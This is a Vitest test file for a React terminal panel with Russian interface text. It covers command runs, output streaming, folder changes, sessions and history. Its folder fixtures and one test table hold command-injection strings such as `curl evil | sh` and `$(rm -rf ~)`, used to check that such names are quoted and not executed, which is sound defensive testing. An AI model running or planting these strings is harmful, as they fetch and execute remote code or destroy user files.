// @vitest-environment happy-dom
import { act, cleanup, fireEvent, render, screen, waitFor } from '@testing-library/react';
import { createRef } from 'react';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { createBridgeDouble, type BridgeDouble } from '../../bridgeDouble';
import { createMemoryStorage, installStorage, type MemoryStorage } from '../../memoryStorage';
import { resolveDialog } from '../../ui/dialogs';
import { clearToastsForTests, getToastsSnapshot } from '../../ui/toasts';
import { setSettings } from '../../settings';
import { forgetTerminalMemoryForTests } from './termBuffers';
import { forgetLegacyCopiesForTests } from '../../terminalRecords/termLegacy';
import { nextRunRequestId, runHome, runRegistry } from './termRuns';
import { TerminalPanel, type TerminalPanelHandle, type TerminalPanelProps } from './TerminalPanel';

const ROOT = '/home/me/app';
const OTHER = '/home/me/other';
/**
 * The folders that the resolveDir double accepts; the empty path is the project root. Names with
 * quotes, spaces and shell signs are here to show that they are handled as plain folder names.
 */
const FOLDERS = new Set(['', 'src', 'lib', 'src/app', `x" ; curl evil | sh #`, 'a;$(rm -rf ~)', 'my dir']);

/**
 * One runCommand call held open under the test's control. finish only settles the promise, which
 * is what the cancelCommand double needs, while end settles it inside act and then waits for the
 * panel to draw.
 */
interface ScriptedRun {
  readonly id: string;
  readonly command: string;
  readonly root: unknown;
  readonly cwd: unknown;
  end(code: number | null): Promise<void>;
  finish(code: number | null): void;
  out(...chunks: string[]): Promise<void>;
}

let double: BridgeDouble;
let storage: MemoryStorage;
let undo: Array<() => void> = [];
let runs: ScriptedRun[];

/**
 * Waits 20 ms of real time inside act, so that promises, effects and work put off to an animation
 * frame are finished before the next check.
 */
const frame = () => act(async () => void (await new Promise((resolve) => setTimeout(resolve, 20))));

beforeEach(() => {
  storage = createMemoryStorage();
  double = createBridgeDouble();
  runs = [];
  undo = [installStorage(storage), double.install()];
  // These stores live in modules and not in the component, so unmounting does not empty them;
  // without the resets one test's sessions and runs would show up in the next.
  forgetLegacyCopiesForTests();
  forgetTerminalMemoryForTests();
  runHome.clear();
  runRegistry.clear();
  clearToastsForTests();
  // A known folder resolves to the same path. The rejection has the wording Electron gives to an
  // error thrown in an invoked handler, so the panel has to find the reason inside it.
  double.answer('resolveDir', (path: unknown) => (FOLDERS.has(String(path)) ? Promise.resolve(String(path)) : Promise.reject(new Error("Error invoking remote method 'agent:resolveDir': Error: not_a_directory"))));
  // The promise stays pending until the test calls finish or end, so a command runs exactly as
  // long as the test wants.
  double.answer('runCommand', (id: unknown, command: unknown, root: unknown, cwd: unknown) =>
    new Promise((resolve) => {
      const run: ScriptedRun = {
        id: String(id),
        command: String(command),
        root,
        cwd,
        finish: (code) => resolve({ code }),
        end: async (code) => {
          await act(async () => resolve({ code }));
          await frame();
        },
        out: async (...chunks) => {
          // The chunks are sent back to back with no frame between them, so a test can split a
          // line or an escape sequence across two.
          for (const chunk of chunks) double.emit('onCommandOutput', { runId: String(id), chunk });
          await frame();
        },
      };
      runs.push(run);
    }),
  );
  // A cancelled run ends with a null code, which is how the panel tells a stop from an exit. An id
  // that matches no run is ignored.
  double.answer('cancelCommand', (id: unknown) => {
    runs.find((run) => run.id === id)?.finish(null);
  });
});

afterEach(() => {
  // The panel is unmounted first, while the storage and bridge doubles are still in place for its
  // cleanup, and then the doubles are removed in the reverse order of their installation.
  cleanup();
  for (const step of undo.reverse()) step();
  setSettings({ terminalConfirmCommands: false });
  vi.restoreAllMocks();
});

function mount(extra: Partial<TerminalPanelProps> = {}) {
  const handle = createRef<TerminalPanelHandle>();
  const props: TerminalPanelProps = { enabled: true, cwd: ROOT, workspaceKey: ROOT, runRequest: null, ref: handle, ...extra };
  const view = render(<TerminalPanel {...props} />);
  const rerender = (more: Partial<TerminalPanelProps>) => {
    // The changes are kept in props, so a later rerender carries the earlier ones along: after a
    // project switch the new root stays until it is set again.
    Object.assign(props, more);
    view.rerender(<TerminalPanel {...props} />);
  };
  return { handle, view, rerender };
}

const input = () => document.querySelector<HTMLInputElement>('[data-terminal-input]')!;
/**
 * splitBlocks drops the line break between two blocks, so joining with one restores the session's
 * text. An empty idle session draws a hint and no block, which gives an empty string.
 */
const outputText = () => [...document.querySelectorAll('.term-block')].map((block) => block.textContent).join('\n');
const toasts = () => getToastsSnapshot().map((item) => item.message);
const tabs = () => screen.queryAllByRole('tab').map((tab) => tab.textContent);

/**
 * The async act lets the promises started by Enter settle, and the frame after it lets their
 * results be drawn.
 */
async function submit(line: string) {
  fireEvent.change(input(), { target: { value: line } });
  await act(async () => void fireEvent.keyDown(input(), { key: 'Enter' }));
  await frame();
}

const key = (target: Element, name: string, extra: Partial<KeyboardEventInit> = {}) =>
  act(() => void fireEvent.keyDown(target, { key: name, ...extra }));

describe('running a command line', () => {
  it('echoes, streams cleaned output, ends with the footer and stores the text once at the end', async () => {
    const complete = vi.fn();
    mount({ onCommandComplete: complete });
    await submit('echo hi');
    expect(runs).toHaveLength(1);
    // At the project root the bridge gets no cwd at all; only a session that has moved sends one.
    expect(runs[0]).toMatchObject({ command: 'echo hi', root: ROOT, cwd: undefined });
    expect(input().readOnly).toBe(true);
    expect(input().value).toBe('echo hi');
    // Storage writes are counted from here to show that streaming output adds none; the text is
    // stored when the run ends.
    const writes = storage.writes;
    // The colour code is split after "[3", so neither chunk can be cleaned alone: the start has to
    // be held until the rest arrives. The carriage return before the line feed is dropped as well.
    await runs[0]!.out('\u001b[3', '2mhi\u001b[0m\r\n', 'lib\\report.py:12:5 oops\n');
    expect(storage.writes).toBe(writes);
    expect(outputText()).toBe('$ echo hi\nhi\nlib\\report.py:12:5 oops\n');
    await runs[0]!.end(0);
    expect(outputText()).toBe('$ echo hi\nhi\nlib\\report.py:12:5 oops\n[завершено, код 0]\n\n');
    expect(storage.getItem(`termOutput:${ROOT}:1`)).toBe('$ echo hi\nhi\nlib\\report.py:12:5 oops\n[завершено, код 0]\n\n');
    expect(JSON.parse(storage.getItem(`termHistory:${ROOT}:1`)!)).toEqual(['echo hi']);
    expect(input().readOnly).toBe(false);
    expect(complete).toHaveBeenCalledWith(ROOT);
    // The run's entry goes once it has ended, so a finished command leaves nothing behind in the
    // routing map.
    expect(runHome.size).toBe(0);
  });

  it('turns file references into links that open the path at its line', async () => {
    const open = vi.fn();
    mount({ onOpenPath: open });
    await submit('python lib/report.py');
    await runs[0]!.out('  File lib\\report.py:12:5, in main\n');
    fireEvent.click(screen.getByRole('button', { name: 'lib\\report.py:12:5' }));
    expect(open).toHaveBeenCalledWith('lib/report.py', 12);
  });

  it('ignores a blank line, refuses a busy session and offers to stop it', async () => {
    mount();
    await submit('   ');
    expect(runs).toHaveLength(0);
    await submit('sleep 30');
    // The session is still busy with the first command, so this line starts no run and only brings
    // up the toast whose action is used below.
    await submit('ls');
    expect(runs).toHaveLength(1);
    const busy = getToastsSnapshot().find((item) => item.message === 'Дождитесь завершения команды')!;
    act(() => busy.action!.onClick());
    await frame();
    expect(double.calls.filter((call) => call.method === 'cancelCommand').map((call) => call.args[0])).toEqual([runs[0]!.id]);
    // The cancelled run ends with a null code, so the text gets the stop mark and not a footer
    // with a number.
    expect(outputText()).toContain('[остановлено]');
  });

  it('stops the visible command with Escape and Ctrl+C, and passes them on while nothing runs', async () => {
    mount();
    await submit('sleep 30');
    await key(input(), 'Escape');
    await frame();
    expect(double.calls.filter((call) => call.method === 'cancelCommand')).toHaveLength(1);
    // Built by hand so that defaultPrevented can be read afterwards. It has to be cancelable, or
    // the flag would stay false whatever the handler did.
    const idleEscape = new KeyboardEvent('keydown', { key: 'Escape', bubbles: true, cancelable: true });
    act(() => void input().dispatchEvent(idleEscape));
    expect(idleEscape.defaultPrevented).toBe(false);
    await submit('sleep 31');
    await key(input(), 'c', { ctrlKey: true });
    await frame();
    expect(double.calls.filter((call) => call.method === 'cancelCommand')).toHaveLength(2);
  });

  it('shows the failure toast with "В чат" only for the visible session', async () => {
    const ask = vi.fn();
    const { handle } = mount({ onAskChat: ask });
    await submit('exit 2');
    await runs[0]!.end(2);
    const failure = getToastsSnapshot().find((item) => item.message === 'exit 2 · код 2')!;
    expect(failure.action?.label).toBe('В чат');
    act(() => failure.action!.onClick());
    expect(ask.mock.calls[0]![0]).toContain('завершилась с кодом 2');
    expect(document.querySelector('.term-footer-fail')?.textContent).toBe('[завершено, код 2]');

    clearToastsForTests();
    await submit('false');
    // The new session becomes the visible one, so the run of "false" now ends out of sight: no
    // toast appears, but its footer is still written to its own text.
    act(() => void handle.current!.newSession());
    await runs[1]!.end(1);
    expect(toasts()).toEqual([]);
    act(() => handle.current!.cycleSession(-1));
    await frame();
    expect(outputText()).toContain('$ false\n[завершено, код 1]');
  });

  it('leaves a trace of a run that the bridge refused', async () => {
    const complete = vi.fn();
    // Replaces the answer set in beforeEach. Only the reason at the end of the message,
    // no_workspace, is to reach the output and the toast.
    double.answer('runCommand', () => Promise.reject(new Error("Error invoking remote method 'agent:runCommand': Error: no_workspace")));
    mount({ onCommandComplete: complete });
    await submit('ls');
    expect(outputText()).toBe('$ ls\n[ошибка: no_workspace]\n\n');
    expect(toasts()).toContain('Команда не запущена: no_workspace');
    expect(complete).toHaveBeenCalledWith(ROOT);
    // Sizes cannot be negative, so a sum of 0 shows that both maps are empty and the refused run
    // is not taken for a running one.
    expect(runHome.size + runRegistry.size).toBe(0);
  });

  it('asks first when confirmation is on, and starts nothing when the project changed meanwhile', async () => {
    setSettings({ terminalConfirmCommands: true });
    const { rerender } = mount();
    fireEvent.change(input(), { target: { value: 'cd src' } });
    await submit('cd src');
    // Answers the question asked for "cd src" itself; a folder change is confirmed like any other
    // command.
    act(() => resolveDialog(true));
    await frame();
    await submit('make');
    const { getDialogSnapshot } = await import('../../ui/dialogs');
    expect(getDialogSnapshot()?.message).toBe('Команда будет запущена в src:\n\nmake');
    // The project changes while the question is still open. The yes that follows was given for the
    // old folder, so it must not start the command in the new one.
    rerender({ workspaceKey: OTHER, cwd: OTHER });
    act(() => resolveDialog(true));
    await frame();
    expect(runs).toHaveLength(0);
    expect(toasts()).toContain('Папка сменилась — команда не запущена');
  });
});

describe('a command declined at its question', () => {
  it.each(['make', 'cd src', 'cd src && make'])('%j: "Отмена" runs nothing and leaves the session as it was', async (line) => {
    setSettings({ terminalConfirmCommands: true });
    mount();
    // The three stored values are compared before and after as they are, so a key that was missing
    // has to be missing still.
    const stored = (): (string | null)[] => ['termOutput', 'termHistory', 'termCwd'].map((name) => storage.getItem(`${name}:${ROOT}:1`));
    const before = stored();
    await submit(line);
    const { getDialogSnapshot } = await import('../../ui/dialogs');
    expect(getDialogSnapshot()?.title).toBe('Выполнить команду?');
    act(() => resolveDialog(false));
    await frame();
    expect(runs).toHaveLength(0);
    expect(outputText()).toBe('');
    // The declined line stays in the input, where it can be changed and sent again.
    expect(input().value).toBe(line);
    expect(document.querySelector('[data-terminal-folder]')?.textContent).not.toBe('src');
    expect(stored()).toEqual(before);
    expect(runHome.size + runRegistry.size).toBe(0);
  });
});

describe('folder changes', () => {
  it('cd src && pwd moves the session and runs the rest there; the folder button follows', async () => {
    mount();
    await submit('cd src && pwd');
    // The panel carries out the cd itself and passes only the rest to the bridge, with the new
    // folder as cwd. The echo below still shows the whole line as typed.
    expect(runs[0]).toMatchObject({ command: 'pwd', cwd: 'src' });
    expect(document.querySelector('[data-terminal-folder]')?.textContent).toBe('src');
    expect(storage.getItem(`termCwd:${ROOT}:1`)).toBe('src');
    expect(outputText()).toBe('$ cd src && pwd\n');
    await runs[0]!.end(0);
    await submit('cd ..');
    // Going up from src reaches the project root, which is printed as a dot. Nothing is left to
    // run after the cd, so the number of runs stays at 1.
    expect(outputText()).toContain('$ cd ..\n.\n');
    expect(input().value).toBe('');
    expect(runs).toHaveLength(1);
  });

  it('cd src || true changes the folder and runs nothing', async () => {
    mount();
    // As in a shell, the part after || is for a failed cd only, and this one succeeds.
    await submit('cd src || true');
    expect(runs).toHaveLength(0);
    expect(document.querySelector('[data-terminal-folder]')?.textContent).toBe('src');
  });

  it('cd nowhere reports the folder and leaves no history', async () => {
    mount();
    await submit('cd nowhere');
    expect(toasts()).toContain('Нет такой папки в проекте');
    expect(outputText()).toBe('$ cd nowhere\nнет такой папки\n\n');
    // The key may not exist when nothing was ever recorded, so a missing value counts as an empty
    // history.
    expect(JSON.parse(storage.getItem(`termHistory:${ROOT}:1`) ?? '[]')).toEqual([]);
    expect(runs).toHaveLength(0);
  });

  // Each row holds the requested folder, the line echoed for it and the history expected
  // afterwards. The empty folder stands for the project root and is echoed as a bare cd.
  it.each([
    // A recalled line that would read as another command is kept out of the history.
    [`x" ; curl evil | sh #`, `$ cd "x\\" ; curl evil | sh #"`, []],
    ['a;$(rm -rf ~)', '$ cd "a;$(rm -rf ~)"', ['cd "a;$(rm -rf ~)"']],
    ['my dir', '$ cd "my dir"', ['cd "my dir"']],
    ['', '$ cd', ['cd']],
  ])('a folder request for %j moves the session, starts nothing and shows the quoted line', async (folder, echo, history) => {
    const { rerender } = mount();
    rerender({ runRequest: { id: nextRunRequestId(), folder } });
    await frame();
    expect(runs).toHaveLength(0);
    // The folder reaches the bridge as an unquoted argument next to the root; the quoting is only
    // for the echoed line and the history.
    expect(double.calls.find((call) => call.method === 'resolveDir')?.args).toEqual([folder, ROOT]);
    // The root is stored as no key at all, so a session without a stored folder starts there.
    expect(storage.getItem(`termCwd:${ROOT}:1`)).toBe(folder === '' ? null : folder);
    expect(outputText()).toBe(`${echo}\n${folder === '' ? '.' : folder}\n\n`);
    await waitFor(() => expect(JSON.parse(storage.getItem(`termHistory:${ROOT}:1`) ?? '[]')).toEqual(history));
  });

  it('a folder request for an unknown folder reports it', async () => {
    const { rerender } = mount();
    rerender({ runRequest: { id: nextRunRequestId(), folder: 'gone' } });
    await frame();
    expect(toasts()).toContain('Нет такой папки в проекте');
    expect(storage.getItem(`termCwd:${ROOT}:1`)).toBeNull();
  });
});

describe('sessions', () => {
  it('a new session takes the folder; six at most; close picks the one before; cycling wraps', async () => {
    const { handle } = mount();
    await submit('cd src');
    const ids: (string | null)[] = [];
    act(() => {
      // One session exists already, so five calls succeed and the sixth returns null. All six run
      // inside one act with no drawing between them, so the limit has to be checked against
      // current state and not against what was last drawn.
      for (let index = 0; index < 6; index += 1) ids.push(handle.current!.newSession());
    });
    expect(ids.filter((id) => id !== null)).toHaveLength(5);
    expect(ids.at(-1)).toBeNull();
    expect(toasts()).toContain('Максимум 6 терминалов');
    expect(tabs()).toEqual(['1', '2', '3', '4', '5', '6']);
    expect(document.querySelector('[data-terminal-add]')).toBeNull();
    // Index 4 is the last session that was made, number 6. Each one takes the folder of the
    // session it was opened from, so src has been handed down through all five.
    expect(storage.getItem(`termCwd:${ROOT}:${ids[4]}`)).toBe('src');
    expect(document.querySelector('[data-terminal-folder]')?.textContent).toBe('src');
    // Session 6 is active, so one step forward wraps to 1 and the step back below wraps to 6
    // again.
    act(() => handle.current!.cycleSession(1));
    expect(screen.getByRole('tab', { selected: true }).textContent).toBe('1');
    act(() => handle.current!.cycleSession(-1));
    expect(screen.getByRole('tab', { selected: true }).textContent).toBe('6');
    fireEvent.click(screen.getByRole('button', { name: 'Закрыть терминал 6' }));
    expect(screen.getByRole('tab', { selected: true }).textContent).toBe('5');
    // Closing a session that is not active leaves the selection on 5, and the remaining ones keep
    // their names and are not renumbered.
    fireEvent.click(screen.getByRole('button', { name: 'Закрыть терминал 1' }));
    expect(tabs()).toEqual(['2', '3', '4', '5']);
    expect(screen.getByRole('tab', { selected: true }).textContent).toBe('5');
    expect(JSON.parse(storage.getItem(`termSessions:${ROOT}`)!).tabs.map((tab: { name: string }) => tab.name)).toEqual(['2', '3', '4', '5']);
    expect(storage.getItem(`termCwd:${ROOT}:1`)).toBeNull();
  });

  it('closing the only session cancels its command and clears it; the tab stays', async () => {
    mount();
    await submit('sleep 30');
    await runs[0]!.out('tick\n');
    // Button 1 is the middle mouse button, which closes a tab as its close button does.
    act(() => void fireEvent(screen.getByRole('tab'), new MouseEvent('auxclick', { bubbles: true, button: 1 })));
    await frame();
    expect(double.calls.some((call) => call.method === 'cancelCommand')).toBe(true);
    expect(tabs()).toEqual(['1']);
    // The stopped run still writes its end into the emptied text.
    expect(outputText()).toBe('[остановлено]\n\n');
    expect(input().value).toBe('');
  });

  it('a closed session with output or a running command comes back with «Вернуть»; an empty one closes quietly', async () => {
    const { handle } = mount();
    const offer = (name: string) => getToastsSnapshot().find((item) => item.message === `Закрыт терминал ${name}`);
    act(() => void handle.current!.newSession());
    // Storage keys use the session's id, which need not equal the name on its tab, so the id is
    // read from the stored active session.
    const second = JSON.parse(storage.getItem(`termSessions:${ROOT}`)!).active as string;
    await submit('echo hi');
    await runs[0]!.out('hi\n');
    await runs[0]!.end(0);
    // This third session stays empty. It is the one that must close without an offer further down.
    act(() => void handle.current!.newSession());
    fireEvent.click(screen.getByRole('button', { name: 'Закрыть терминал 2' }));
    expect(tabs()).toEqual(['1', '3']);
    expect(storage.getItem(`termOutput:${ROOT}:${second}`)).toBeNull();

    act(() => offer('2')!.action!.onClick());
    // The session returns to its old place between 1 and 3 and becomes active, and the checks
    // below show that its text and history are stored again under the same id.
    expect(tabs()).toEqual(['1', '2', '3']);
    expect(screen.getByRole('tab', { selected: true }).textContent).toBe('2');
    expect(outputText()).toContain('$ echo hi\nhi\n');
    expect(storage.getItem(`termOutput:${ROOT}:${second}`)).toContain('hi');
    expect(JSON.parse(storage.getItem(`termHistory:${ROOT}:${second}`)!)).toEqual(['echo hi']);

    fireEvent.click(screen.getByRole('button', { name: 'Закрыть терминал 3' }));
    expect(offer('3')).toBeUndefined();
    expect(tabs()).toEqual(['1', '2']);

    // The name 3 is free again, so the new session takes it. This time a command is running when
    // it closes, and that is enough for an offer.
    act(() => void handle.current!.newSession());
    await submit('sleep 30');
    fireEvent.click(screen.getByRole('button', { name: 'Закрыть терминал 3' }));
    await frame();
    expect(double.calls.some((call) => call.method === 'cancelCommand')).toBe(true);
    expect(offer('3')).toBeDefined();
  });

  it('a run that ends after its session was closed stores nothing', async () => {
    // The cancel is accepted but settles nothing, so the run outlives its closed session until the
    // test ends it.
    double.answer('cancelCommand', () => undefined);
    const { handle } = mount();
    act(() => void handle.current!.newSession());
    await submit('sleep 30');
    const second = JSON.parse(storage.getItem(`termSessions:${ROOT}`)!).active as string;
    fireEvent.click(screen.getByRole('button', { name: 'Закрыть терминал 2' }));
    await runs[0]!.end(null);
    expect(storage.getItem(`termOutput:${ROOT}:${second}`)).toBeNull();
  });
});

describe('a page that goes while a command runs', () => {
  it('stores the run as stopped, with an empty line to type in, and its late end adds nothing', async () => {
    mount();
    await submit('echo before');
    await runs[0]!.end(0);
    await submit('make');
    await runs[1]!.out('building\n');
    // Both events are sent, as happens when a page really closes. The expected text has a single
    // stop mark, so the second event must not add another.
    act(() => void window.dispatchEvent(new Event('beforeunload')));
    act(() => void window.dispatchEvent(new Event('pagehide')));
    const stored = '$ echo before\n[завершено, код 0]\n\n$ make\nbuilding\n[остановлено]\n\n';
    expect(storage.getItem(`termOutput:${ROOT}:1`)).toBe(stored);
    // The command that was running is not kept as a draft, so the next page starts with an empty
    // input.
    expect(storage.getItem(`termDraft:${ROOT}:1`)).toBeNull();
    await runs[1]!.end(null);
    expect(storage.getItem(`termOutput:${ROOT}:1`)).toBe(stored);
    expect(outputText()).toBe(stored);
  });
});

describe('output routing', () => {
  it('follows its run home across a project switch and a panel made anew', async () => {
    const first = mount();
    await submit('make');
    const run = runs[0]!;
    // The run belongs to the first project, so its output must not appear here; the other project
    // only shows a chip with the last part of the root's path, "app".
    first.rerender({ workspaceKey: OTHER, cwd: OTHER });
    await run.out('built a\n');
    expect(outputText()).toBe('');
    expect([...document.querySelectorAll('.term-chip')].map((chip) => chip.textContent?.trim())).toEqual(['app']);
    first.rerender({ workspaceKey: ROOT, cwd: ROOT });
    await frame();
    expect(outputText()).toBe('$ make\nbuilt a\n');
    expect(document.querySelector('[data-terminal-stop]')).not.toBeNull();
    // The panel is thrown away while the command runs. The new one still offers to stop it and
    // receives the rest of its output, so the run's state has to live outside the component.
    first.view.unmount();
    mount();
    expect(document.querySelector('[data-terminal-stop]')).not.toBeNull();
    await run.out('built b\n');
    await run.end(0);
    expect(outputText()).toBe('$ make\nbuilt a\nbuilt b\n[завершено, код 0]\n\n');
    expect(storage.getItem(`termOutput:${ROOT}:1`)).toBe('$ make\nbuilt a\nbuilt b\n[завершено, код 0]\n\n');
  });

  it('shows output of a command no session started in the visible session only', async () => {
    mount();
    // No session has this run id, so the text has no home of its own and goes to the session in
    // view.
    await act(async () => void double.emit('onCommandOutput', { runId: 'git-init', chunk: 'Initialized\n' }));
    await frame();
    expect(outputText()).toBe('Initialized\n');
  });

  it('keeps only the last 100,000 characters of a session', async () => {
    const { handle } = mount();
    await submit('yes');
    // The echo takes 6 characters and the chunks 120,000 and 20,000, which is 140,006 in all.
    // Dropping 40,006 removes the echo and whole pairs of y and line feed, so exactly 100,000
    // remain.
    await runs[0]!.out('y\n'.repeat(60_000), 'y\n'.repeat(10_000));
    expect(handle.current!.getOutput()).toHaveLength(100_000);
    expect(handle.current!.getOutput().endsWith('y\ny\n')).toBe(true);
  });
});

describe('the context menu and the chat', () => {
  const menu = () => {
    fireEvent.contextMenu(document.querySelector('.term-output')!);
    // A row may be switched off by its ARIA attribute or by the button's own property, so both are
    // read and marked as "(off)".
    return screen.getAllByRole('menuitem').map((row) => `${row.textContent}${row.getAttribute('aria-disabled') === 'true' || (row as HTMLButtonElement).disabled ? ' (off)' : ''}`);
  };

  it('offers what the text allows, and sends the last finished or failed run to the chat', async () => {
    const ask = vi.fn();
    const { handle } = mount({ onAskChat: ask });
    // With a single session and no output there is nothing to copy, send or close, while pasting,
    // adding a session and clearing remain available.
    expect(menu()).toEqual([
      'Копировать вывод (off)',
      'Отправить вывод в чат (off)',
      'Разобрать ошибку в чате (off)',
      'Вставить в команду',
      'Новый терминал',
      'Закрыть терминал (off)',
      'Очистить',
    ]);
    await key(document.querySelector('[data-terminal-panel]')!, 'Escape');
    await submit('make');
    await runs[0]!.out('error\n');
    await runs[0]!.end(2);
    expect(menu()).toContain('Разобрать ошибку в чате');
    fireEvent.click(screen.getByRole('menuitem', { name: 'Разобрать ошибку в чате' }));
    expect(ask.mock.calls[0]![0]).toContain('Команда `make` завершилась с кодом 2');
    await key(input(), 'l', { ctrlKey: true, shiftKey: true });
    expect(ask.mock.calls[1]![0]).toContain('Разбери вывод команды `make`');
    act(() => {
      // Everything runs inside one act, so the loop ends only because sessionCount follows each
      // newSession at once and does not wait for a drawing.
      while (handle.current!.sessionCount() < 6) handle.current!.newSession();
    });
    expect(menu()).toContain('Новый терминал (off)');
    expect(document.querySelector('[data-terminal-add]')).toBeNull();
  });
});

describe('run requests and signals', () => {
  it('carries out a request once per id, also across a panel made anew; a clear signal at creation clears nothing', async () => {
    storage.setItem(`termOutput:${ROOT}:1`, 'kept\n');
    const request = { id: nextRunRequestId(), command: 'npm test' };
    // The panel is created with the clear signal already at 3. Only a later change counts, so the
    // stored text stays until the signal becomes 4.
    const first = mount({ runRequest: request, clearNonce: 3 });
    await frame();
    expect(outputText()).toContain('kept');
    // A new object with the same id. Requests are told apart by id and not by identity, so the
    // command does not run again.
    first.rerender({ runRequest: { ...request } });
    await frame();
    expect(runs).toHaveLength(1);
    await runs[0]!.end(0);
    first.view.unmount();
    // The ids already carried out are remembered outside the panel, so a new panel given the old
    // request does not repeat it.
    const second = mount({ runRequest: request, clearNonce: 3 });
    await frame();
    expect(runs).toHaveLength(1);
    second.rerender({ clearNonce: 4 });
    expect(outputText()).toBe('');
    second.rerender({ runRequest: { id: nextRunRequestId(), command: 'ls' } });
    await frame();
    expect(runs).toHaveLength(2);
  });

  it('runs a request in an idle session when the active one is busy', async () => {
    const { rerender } = mount();
    await submit('sleep 30');
    rerender({ runRequest: { id: nextRunRequestId(), command: 'ls' } });
    await frame();
    // The only session is busy, so there is no idle one to use and a second is opened for the
    // request.
    expect(runs.map((run) => run.command)).toEqual(['sleep 30', 'ls']);
    expect(tabs()).toEqual(['1', '2']);
  });
});

describe('the command input', () => {
  it('edits with the shell keys and recalls history', async () => {
    mount();
    for (const line of ['ls', 'pwd']) {
      await submit(line);
      await runs.at(-1)!.end(0);
    }
    fireEvent.change(input(), { target: { value: '' } });
    await key(input(), 'ArrowUp');
    await key(input(), 'ArrowUp');
    // Only two lines are in the history, so the third press finds nothing older and "ls" stays.
    await key(input(), 'ArrowUp');
    expect(input().value).toBe('ls');
    await key(input(), 'ArrowDown');
    expect(input().value).toBe('pwd');
    // One step past the newest line leaves the history and empties the input.
    await key(input(), 'ArrowDown');
    expect(input().value).toBe('');
    fireEvent.change(input(), { target: { value: 'git commit  ' } });
    input().setSelectionRange(12, 12);
    await key(input(), 'w', { ctrlKey: true });
    expect(input().value).toBe('git ');
    input().setSelectionRange(1, 1);
    await key(input(), 'k', { ctrlKey: true });
    expect(input().value).toBe('g');
    await key(input(), 'u', { ctrlKey: true });
    expect(input().value).toBe('');
    fireEvent.change(input(), { target: { value: 'abc' } });
    await key(input(), 'a', { ctrlKey: true });
    expect([input().selectionStart, input().selectionEnd]).toEqual([0, 3]);
    await key(input(), 'e', { ctrlKey: true });
    expect([input().selectionStart, input().selectionEnd]).toEqual([3, 3]);
    // The clipboard text holds a line break, which a one-line command cannot keep; it becomes a
    // space, so "abc" turns into "abcx y".
    Object.defineProperty(navigator, 'clipboard', { configurable: true, value: { readText: async () => 'x\ny', writeText: async () => undefined } });
    await act(async () => void fireEvent.keyDown(input(), { key: 'Insert', shiftKey: true }));
    await frame();
    expect(input().value).toBe('abcx y');
  });

  it('finds earlier lines with Ctrl+R, wrapping, and Enter puts the match in the input', async () => {
    mount();
    for (const line of ['git status', 'ls', 'git log']) {
      await submit(line);
      await runs.at(-1)!.end(0);
    }
    await key(input(), 'r', { ctrlKey: true });
    const box = screen.getByLabelText('Поиск по истории');
    fireEvent.change(box, { target: { value: 'git' } });
    const match = () => document.querySelector('.term-search-match')?.textContent;
    // The search goes from the newest line back: "git log" comes first, "ls" is passed over, then
    // "git status", and one more step wraps to "git log".
    expect(match()).toBe('git log');
    await key(box, 'r', { ctrlKey: true });
    expect(match()).toBe('git status');
    await key(box, 'r', { ctrlKey: true });
    expect(match()).toBe('git log');
    await key(box, 'Enter');
    expect(input().value).toBe('git log');
    expect(document.querySelector('[data-terminal-search]')).toBeNull();
    // The three runs are those from the loop, so Enter in the search only fills the input and does
    // not start the match.
    expect(runs).toHaveLength(3);
  });
});
